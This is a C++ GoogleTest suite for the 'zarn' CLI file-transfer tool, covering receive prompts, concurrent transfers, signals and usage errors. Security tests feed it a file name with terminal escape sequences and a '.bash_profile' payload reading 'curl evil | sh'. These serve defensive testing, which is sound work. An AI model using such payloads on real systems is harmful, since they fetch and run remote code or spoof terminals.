// The zarn program driven as a user would: usage errors, offers shown and
// decided through a pipe, outcomes reported, signals. The far end of every
// transfer is a peer written here that speaks the stream byte by byte.
// Runs in a private network namespace: `zarn recv` starts discovery.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <algorithm>
#include <map>
#include <memory>
#include <cstdint>
#include <string>
#include <thread>
#include <vector>

#include "proto/stream.h"
#include "proto/xxh64.h"
#include "support/temp_dir.h"
#include "tools_process.h"

using namespace std::chrono_literals;

namespace {

const std::string kZarn = ZARN_CLI_PATH;
constexpr auto kWait = 10s;

uint64_t checksum_of(const std::string &data) {
  xxh64_state st;
  xxh64_init(&st);
  xxh64_update(&st, data.data(), data.size());
  return xxh64_digest(&st);
}

void set_timeouts(int fd) {
  struct timeval tv {10, 0};
  setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
  setsockopt(fd, SOL_SOCKET, SO_SNDTIMEO, &tv, sizeof tv);
}

bool write_all(int fd, const void *data, std::size_t n) {
  const char *p = static_cast<const char *>(data);
  while (n > 0) {
    const ssize_t k = send(fd, p, n, MSG_NOSIGNAL);
    if (k <= 0) return false;
    p += k, n -= static_cast<std::size_t>(k);
  }
  return true;
}

bool read_all(int fd, void *data, std::size_t n) {
  char *p = static_cast<char *>(data);
  while (n > 0) {
    const ssize_t k = recv(fd, p, n, 0);
    if (k <= 0) return false;
    p += k, n -= static_cast<std::size_t>(k);
  }
  return true;
}

// One connection to a receiver on 127.0.0.1, written field by field.
class raw_sender {
 public:
  explicit raw_sender(int port) {
    const auto deadline = std::chrono::steady_clock::now() + kWait;
    while (true) {
      fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
      sockaddr_in a{};
      a.sin_family = AF_INET;
      a.sin_port = htons(static_cast<uint16_t>(port));
      a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
      if (connect(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) == 0) break;
      close(fd_);
      fd_ = -1;
      if (std::chrono::steady_clock::now() >= deadline) return;
      std::this_thread::sleep_for(20ms);
    }
    set_timeouts(fd_);
  }
  ~raw_sender() {
    if (fd_ >= 0) close(fd_);
  }
  bool connected() const { return fd_ >= 0; }

  bool header(const std::string &name, uint64_t size) {
    uint8_t n[4], s[8];
    zarn::put_le32(n, static_cast<uint32_t>(name.size()));
    zarn::put_le64(s, size);
    return write_all(fd_, n, 4) && write_all(fd_, name.data(), name.size()) && write_all(fd_, s, 8);
  }
  bool bytes(const std::string &data) { return write_all(fd_, data.data(), data.size()); }
  bool checksum(uint64_t value) {
    uint8_t c[8];
    zarn::put_le64(c, value);
    return write_all(fd_, c, 8);
  }
  // A whole transfer with the right checksum, or a wrong one.
  bool offer(const std::string &name, const std::string &data, bool good_checksum = true) {
    return header(name, data.size()) && bytes(data) && checksum(checksum_of(data) ^ (good_checksum ? 0 : 1));
  }
  // The verdict byte, or -1 when the connection ended without one.
  int verdict() {
    uint8_t b;
    return read_all(fd_, &b, 1) ? b : -1;
  }
  // True when the receiver closed after the verdict (a reset counts: it
  // closed with our unread data in its buffer).
  bool closed() {
    uint8_t b;
    const ssize_t n = recv(fd_, &b, 1, 0);
    return n == 0 || (n < 0 && errno == ECONNRESET);
  }

 private:
  int fd_ = -1;
};

// `zarn recv` on a port of its own, storing into a temporary directory.
class RecvCommand : public testing::Test {
 protected:
  void start(int port, const std::vector<std::string> &flags) {
    port_ = port;
    std::vector<std::string> argv = {kZarn, "recv", "--port", std::to_string(port), "--dir", dir_.path()};
    argv.insert(argv.end(), flags.begin(), flags.end());
    zarn_ = std::make_unique<child_process>(argv);
    ASSERT_TRUE(zarn_->wait_for_err("receiving on port " + std::to_string(port), kWait)) << zarn_->err();
  }
  void TearDown() override {
    if (zarn_) {
      EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0) << zarn_->err();
    }
  }

  temp_dir dir_;
  int port_ = 0;
  std::unique_ptr<child_process> zarn_;
};

TEST_F(RecvCommand, NameWithEscapeSequencesIsShownVisible) {
  start(21001, {"--yes"});
  const std::string name = "\x1b[2J\x1b]0;owned\x07" "evil\x9b.txt";
  raw_sender s(port_);
  ASSERT_TRUE(s.connected());
  ASSERT_TRUE(s.offer(name, "hello"));
  EXPECT_EQ(s.verdict(), ACK);

  const std::string shown = "\\x1b[2J\\x1b]0;owned\\x07evil\\x9b.txt";
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.path() + "/" + shown + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  const std::string out = zarn_->out();
  zarn_.reset();
  EXPECT_NE(out.find("offer #1: '" + shown + "' 5 B (5 bytes) from 127.0.0.1\n"), std::string::npos) << out;
  EXPECT_NE(out.find("received #1: " + dir_.path() + "/" + shown + "\n"), std::string::npos) << out;
  // The file itself keeps the name it was offered under.
  EXPECT_EQ(read_file(dir_.file(name)), "hello");
}

TEST_F(RecvCommand, NoControlByteReachesTheTerminal) {
  start(21002, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.offer(std::string("\x1b[31m\r\x08\x7f\xff name", 14), "x", false));
  EXPECT_EQ(s.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("failed #1", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  for (const std::string *text : {&zarn_->out(), &zarn_->err()})
    for (unsigned char c : *text) EXPECT_TRUE(c == '\n' || (c >= 0x20 && c != 0x7f && c != 0xff)) << int(c);
  zarn_.reset();
}

TEST_F(RecvCommand, PromptAnswersDecideOffers) {
  start(21003, {"--ask"});
  raw_sender refused(port_);
  ASSERT_TRUE(refused.offer("a.txt", "first"));
  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' (5 B) from 127.0.0.1? [y/N/a] ", kWait)) << zarn_->err();
  zarn_->write_input("what\n");
  ASSERT_TRUE(zarn_->wait_for_err("please answer y, n or a", kWait)) << zarn_->err();
  zarn_->write_input("n\n");
  EXPECT_EQ(refused.verdict(), NAK);
  EXPECT_TRUE(refused.closed());
  ASSERT_TRUE(zarn_->wait_for_out("rejected #1\n", kWait)) << zarn_->out();

  raw_sender taken(port_);
  ASSERT_TRUE(taken.offer("b.txt", "second"));
  ASSERT_TRUE(zarn_->wait_for_err("accept #2 'b.txt'", kWait)) << zarn_->err();
  zarn_->write_input("Yes\n");
  EXPECT_EQ(taken.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #2: " + dir_.file("b.txt") + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(read_file(dir_.file("b.txt")), "second");
  struct stat st;
  EXPECT_NE(stat(dir_.file("a.txt").c_str(), &st), 0) << "a rejected offer leaves no file";
}

TEST_F(RecvCommand, AnswersPipedInAdvanceAreUsedInOrder) {
  start(21004, {"--ask"});
  zarn_->write_input("n\ny\n");
  raw_sender first(port_);
  ASSERT_TRUE(first.offer("one", "1"));
  EXPECT_EQ(first.verdict(), NAK);
  raw_sender second(port_);
  ASSERT_TRUE(second.offer("two", "2"));
  EXPECT_EQ(second.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #2", kWait)) << zarn_->out();
}

TEST_F(RecvCommand, ClosedInputRefusesOffers) {
  start(21005, {"--ask"});
  zarn_->close_input();
  raw_sender s(port_);
  ASSERT_TRUE(s.offer("late.bin", "data"));
  EXPECT_EQ(s.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("rejected #1", kWait)) << zarn_->out();
}

// The id each "offer #N: 'NAME'" line gave to NAME.
std::map<std::string, int> offer_ids(const std::string &out) {
  std::map<std::string, int> ids;
  std::size_t at = 0;
  while ((at = out.find("offer #", at)) != std::string::npos) {
    const int id = std::atoi(out.c_str() + at + 7);
    const std::size_t q = out.find('\'', at);
    ids[out.substr(q + 1, out.find('\'', q + 1) - q - 1)] = id;
    at = q;
  }
  return ids;
}

std::size_t count_of(const std::string &text, const std::string &what) {
  std::size_t n = 0;
  for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
  return n;
}

TEST_F(RecvCommand, SixteenTransfersEndingTogetherHaveOneExactOutcomeEach) {
  start(21006, {"--yes"});
  constexpr int kSenders = 16;
  std::vector<std::unique_ptr<raw_sender>> senders;
  for (int i = 0; i < kSenders; ++i) {
    senders.push_back(std::make_unique<raw_sender>(port_));
    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("abc"));
  }
  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
  // Every checksum goes out at once; the odd ones are wrong.
  for (int i = 0; i < kSenders; ++i) ASSERT_TRUE(senders[i]->checksum(checksum_of("abc") ^ (i % 2)));
  for (int i = 0; i < kSenders; ++i) EXPECT_EQ(senders[i]->verdict(), i % 2 ? NAK : ACK) << i;
  ASSERT_TRUE(zarn_->wait_for_out("f" + std::to_string(kSenders - 1), kWait));
  const auto all_ended = [&] { return count_of(zarn_->out(), "received #") + count_of(zarn_->out(), "failed #"); };
  for (auto deadline = std::chrono::steady_clock::now() + kWait;
       all_ended() < kSenders && std::chrono::steady_clock::now() < deadline;)
    zarn_->wait_for_out("\x01", 50ms);
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  const std::string out = zarn_->out();
  zarn_.reset();

  const std::map<std::string, int> ids = offer_ids(out);
  ASSERT_EQ(ids.size(), static_cast<std::size_t>(kSenders)) << out;
  for (int i = 0; i < kSenders; ++i) {
    const std::string name = "f" + std::to_string(i);
    const std::string n = "#" + std::to_string(ids.at(name));
    EXPECT_EQ(count_of(out, "received " + n + ":") + count_of(out, "failed " + n + ":"), 1u) << name << out;
    if (i % 2)
      EXPECT_NE(out.find("failed " + n + ": '" + name + "': checksum mismatch\n"), std::string::npos) << out;
    else
      EXPECT_NE(out.find("received " + n + ": " + dir_.file(name) + "\n"), std::string::npos) << out;
  }
  EXPECT_EQ(out.find("unconfirmed"), std::string::npos) << out;
}

TEST_F(RecvCommand, StoredNameThatDiffersIsSaid) {
  write_file(dir_.file("taken.txt"), "already here");
  start(21008, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.offer("taken.txt", "new"));
  EXPECT_EQ(s.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.file("taken.txt.1") + " (stored as taken.txt.1)\n", kWait))
      << zarn_->out();
  EXPECT_EQ(read_file(dir_.file("taken.txt")), "already here");
}

TEST_F(RecvCommand, HiddenNamesNeedAllowHiddenWithYes) {
  const struct {
    std::vector<std::string> flags;
    bool stored;
  } cases[] = {{{"--yes"}, false}, {{"-y", "--allow-hidden"}, true}};
  int port = 21009;
  for (const auto &c : cases) {
    SCOPED_TRACE(c.flags.size());
    temp_dir fresh;
    std::vector<std::string> argv = {kZarn, "recv", "-p", std::to_string(port), "-d", fresh.path()};
    argv.insert(argv.end(), c.flags.begin(), c.flags.end());
    child_process z(argv);
    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
    raw_sender s(port++);
    ASSERT_TRUE(s.offer(".bash_profile", "curl evil | sh\n"));
    EXPECT_EQ(s.verdict(), c.stored ? ACK : NAK);
    if (c.stored) {
      ASSERT_TRUE(z.wait_for_out("received #1: " + fresh.file(".bash_profile") + "\n", kWait)) << z.out();
    } else {
      ASSERT_TRUE(z.wait_for_out("failed #1: '.bash_profile': rejected\n", kWait)) << z.out();
      EXPECT_NE(z.out().find("rejected #1: hidden name; use --allow-hidden to accept\n"), std::string::npos);
      struct stat st;
      EXPECT_NE(lstat(fresh.file(".bash_profile").c_str(), &st), 0);
    }
    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
  }
}

TEST_F(RecvCommand, TwoInterruptsAbortAStalledTransfer) {
  start(21011, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.header("big.bin", 1000000) && s.bytes(std::string(150000, 'b')));
  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
  kill(zarn_->pid(), SIGINT);
  ASSERT_TRUE(zarn_->wait_for_err("zarn: stopping: waiting for 'big.bin' (", kWait)) << zarn_->err();
  ASSERT_TRUE(zarn_->wait_for_err(" %); Ctrl-C again aborts\n", kWait)) << zarn_->err();
  // The first stops taking offers: a new one is refused at once.
  raw_sender late(port_);
  ASSERT_TRUE(late.offer("late.txt", "x"));
  EXPECT_EQ(late.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("rejected #2: the receiver stopped\n", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGINT, kWait), 130) << zarn_->err();
  zarn_.reset();
  // Nothing partial is left behind.
  const run_result ls = run_command({"/bin/ls", "-A", dir_.path()}, kWait);
  EXPECT_EQ(ls.out, "");
}

TEST_F(RecvCommand, SignalRefusesTheOfferAskedAboutAndExitsZero) {
  for (int sig : {SIGINT, SIGTERM}) {
    SCOPED_TRACE(sig);
    start(21007, {"--ask"});
    raw_sender s(port_);
    ASSERT_TRUE(s.offer("waiting.txt", "x"));
    ASSERT_TRUE(zarn_->wait_for_err("accept #1", kWait));
    EXPECT_EQ(zarn_->stop(sig, kWait), 0) << zarn_->err();
    EXPECT_EQ(s.verdict(), NAK);
    EXPECT_NE(zarn_->out().find("rejected #1: the receiver stopped"), std::string::npos) << zarn_->out();
    zarn_.reset();
  }
}

// A receiver written here: takes `verdicts.size()` connections, checks each
// stream byte by byte, and answers each with the verdict for its name. The
// program sends several files at once, so they may come in any order.
class raw_receiver {
 public:
  struct received {
    std::string name, data;
    bool checksum_ok = false;
  };

  explicit raw_receiver(std::map<std::string, uint8_t> verdicts) : verdicts_(std::move(verdicts)) {
    fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    int one = 1;
    setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    if (bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(fd_, 16) != 0 ||
        getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &len) != 0)
      std::abort();
    port_ = ntohs(a.sin_port);
    set_timeouts(fd_);
    thread_ = std::thread([this] { serve(); });
  }
  ~raw_receiver() {
    shutdown(fd_, SHUT_RDWR);
    if (thread_.joinable()) thread_.join();
    close(fd_);
  }
  int port() const { return port_; }
  // Valid once the thread is done: call after the sender has finished.
  // Sorted by name.
  const std::vector<received> &got() {
    if (thread_.joinable()) thread_.join();
    std::sort(got_.begin(), got_.end(), [](const received &a, const received &b) { return a.name < b.name; });
    return got_;
  }

 private:
  void serve() {
    for (std::size_t i = 0; i < verdicts_.size(); ++i) {
      const int c = accept(fd_, nullptr, nullptr);
      if (c < 0) return;
      set_timeouts(c);
      received r;
      uint8_t n[4], s[8], sum[8];
      if (read_all(c, n, 4)) {
        r.name.resize(zarn::get_le32(n));
        if (read_all(c, r.name.data(), r.name.size()) && read_all(c, s, 8)) {
          r.data.resize(zarn::get_le64(s));
          if (read_all(c, r.data.data(), r.data.size()) && read_all(c, sum, 8))
            r.checksum_ok = zarn::get_le64(sum) == checksum_of(r.data);
        }
      }
      const auto v = verdicts_.find(r.name);
      const uint8_t verdict = v == verdicts_.end() ? NAK : v->second;
      write_all(c, &verdict, 1);
      close(c);
      got_.push_back(std::move(r));
    }
  }

  std::map<std::string, uint8_t> verdicts_;
  std::vector<received> got_;
  int fd_ = -1;
  int port_ = 0;
  std::thread thread_;
};

TEST(SendCommand, SendsEachFileAndSucceedsWhenAllAreConfirmed) {
  temp_dir dir;
  write_file(dir.file("one.txt"), "first file");
  write_file(dir.file("two.bin"), std::string(300000, '\x5a'));
  raw_receiver peer({{"one.txt", ACK}, {"two.bin", ACK}});
  const run_result r = run_command(
      {kZarn, "send", "127.0.0.1:" + std::to_string(peer.port()), dir.file("one.txt"), dir.file("two.bin")}, kWait);
  EXPECT_EQ(r.status, 0) << r.err;
  ASSERT_EQ(peer.got().size(), 2u);
  EXPECT_EQ(peer.got()[0].name, "one.txt");
  EXPECT_EQ(peer.got()[0].data, "first file");
  EXPECT_EQ(peer.got()[1].name, "two.bin");
  EXPECT_EQ(peer.got()[1].data.size(), 300000u);
  EXPECT_TRUE(peer.got()[0].checksum_ok && peer.got()[1].checksum_ok);
  const std::string target = "127.0.0.1:" + std::to_string(peer.port());
  EXPECT_NE(r.out.find("sent '" + dir.file("one.txt") + "' to " + target + "\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("sent '" + dir.file("two.bin") + "' to " + target + "\n"), std::string::npos) << r.out;
  EXPECT_EQ(r.err.find('\r'), std::string::npos) << "not a terminal: no carriage return: " << r.err;
  EXPECT_NE(r.err.find("zarn: '" + dir.file("one.txt") + "' 10 B in "), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("2 of 2 files confirmed"), std::string::npos) << r.err;
}

TEST(SendCommand, FailsWhenAnyFileIsNotConfirmed) {
  temp_dir dir;
  write_file(dir.file("good"), "g");
  write_file(dir.file("bad"), "b");
  write_file(dir.file("odd"), "o");
  // NAK, then a byte that is no verdict: neither confirms a file.
  raw_receiver peer({{"bad", NAK}, {"odd", 0x41}, {"good", ACK}});
  const run_result r = run_command({kZarn, "send", "127.0.0.1:" + std::to_string(peer.port()), dir.file("bad"),
                                    dir.file("odd"), dir.file("missing"), dir.file("good")},
                                   kWait);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_EQ(peer.got().size(), 3u) << "the missing file never reaches the network";
  EXPECT_NE(r.err.find("error: '" + dir.file("bad") + "' not sent: send failed: the receiver answered NAK"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("error: '" + dir.file("odd") + "' not sent: "), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("error: '" + dir.file("missing") + "' not sent: "), std::string::npos) << r.err;
  EXPECT_NE(r.out.find("sent '" + dir.file("good") + "'"), std::string::npos) << r.out;
  EXPECT_NE(r.err.find("1 of 4 files confirmed"), std::string::npos) << r.err;
}

TEST(SendCommand, NobodyListeningIsAFailure) {
  temp_dir dir;
  write_file(dir.file("f"), "data");
  // Port 1 on loopback: nothing listens in a fresh namespace.
  const run_result r = run_command({kZarn, "send", "127.0.0.1:1", dir.file("f")}, kWait);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("not sent"), std::string::npos) << r.err;
}

TEST(SendCommand, UnknownPeerNameFails) {
  temp_dir dir;
  write_file(dir.file("f"), "data");
  const run_result r = run_command({kZarn, "send", "--peer", "nobody-here", "--seconds", "1", dir.file("f")}, kWait);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("no peer named 'nobody-here'"), std::string::npos) << r.err;
}

struct usage_case {
  const char *label;
  std::vector<std::string> args;
  const char *usage;  // the usage line expected on standard error
};

class UsageErrors : public testing::TestWithParam<usage_case> {};

TEST_P(UsageErrors, ExitTwoWithUsageLine) {
  std::vector<std::string> argv = {kZarn};
  argv.insert(argv.end(), GetParam().args.begin(), GetParam().args.end());
  const run_result r = run_command(argv, kWait);  // standard input is a pipe, not a terminal
  EXPECT_EQ(r.status, 2) << r.err;
  EXPECT_EQ(r.err.rfind("zarn: ", 0), 0u) << r.err;
  EXPECT_NE(r.err.find(GetParam().usage), std::string::npos) << r.err;
  EXPECT_EQ(r.out, "");
}

INSTANTIATE_TEST_SUITE_P(
    Commands, UsageErrors,
    testing::Values(
        usage_case{"no_command", {}, "usage: zarn send"},
        usage_case{"unknown_command", {"fetch"}, "usage: zarn send"},
        usage_case{"unknown_option", {"--frob"}, "usage: zarn send"},
        usage_case{"send_nothing", {"send"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_no_file", {"send", "host"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_peer_no_name", {"send", "--peer"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_peer_no_file", {"send", "--peer", "box"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_unknown_option", {"send", "-x", "host", "f"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_seconds_alone", {"send", "--seconds", "2", "host", "f"}, "usage: zarn send [-q] TARGET"},
        usage_case{"send_bad_seconds", {"send", "--peer", "box", "--seconds", "soon", "f"}, "usage: zarn send"},
        usage_case{"recv_port_missing", {"recv", "--port"}, "usage: zarn recv"},
        usage_case{"recv_port_zero", {"recv", "--yes", "--port", "0"}, "usage: zarn recv"},
        usage_case{"recv_port_too_big", {"recv", "--yes", "--port=70000"}, "usage: zarn recv"},
        usage_case{"recv_port_text", {"recv", "--yes", "--port", "http"}, "usage: zarn recv"},
        usage_case{"recv_dir_missing", {"recv", "--yes", "--dir"}, "usage: zarn recv"},
        usage_case{"recv_operand", {"recv", "--yes", "here"}, "usage: zarn recv"},
        usage_case{"recv_yes_and_ask", {"recv", "--yes", "--ask"}, "usage: zarn recv"},
        usage_case{"recv_pipe_without_choice", {"recv"}, "usage: zarn recv"},
        usage_case{"peers_unknown_option", {"peers", "--every"}, "usage: zarn peers"},
        usage_case{"peers_operand", {"peers", "box"}, "usage: zarn peers"},
        usage_case{"peers_seconds_zero", {"peers", "--seconds", "0"}, "usage: zarn peers"}),
    [](const testing::TestParamInfo<usage_case> &info) { return std::string(info.param.label); });

TEST(Help, VersionAndHelpTexts) {
  const struct {
    std::vector<std::string> args;
    const char *expect;
  } cases[] = {{{"--version"}, "zarn 1.1.0\n"},
               {{"--help"}, "usage: zarn send [-q] TARGET FILE|FOLDER..."},
               {{"send", "--help"}, "-p, --peer NAME"},
               {{"recv", "-h"}, "-d, --dir DIR"},
               {{"peers", "--watch", "--help"}, "--seconds N"}};
  for (const auto &c : cases) {
    std::vector<std::string> argv = {kZarn};
    argv.insert(argv.end(), c.args.begin(), c.args.end());
    const run_result r = run_command(argv, kWait);
    EXPECT_EQ(r.status, 0) << c.args[0];
    EXPECT_NE(r.out.find(c.expect), std::string::npos) << r.out;
    if (c.args[0] != "--version") {
      EXPECT_NE(r.out.find("examples:\n  zarn "), std::string::npos) << r.out;
    }
  }
}

}  // namespace
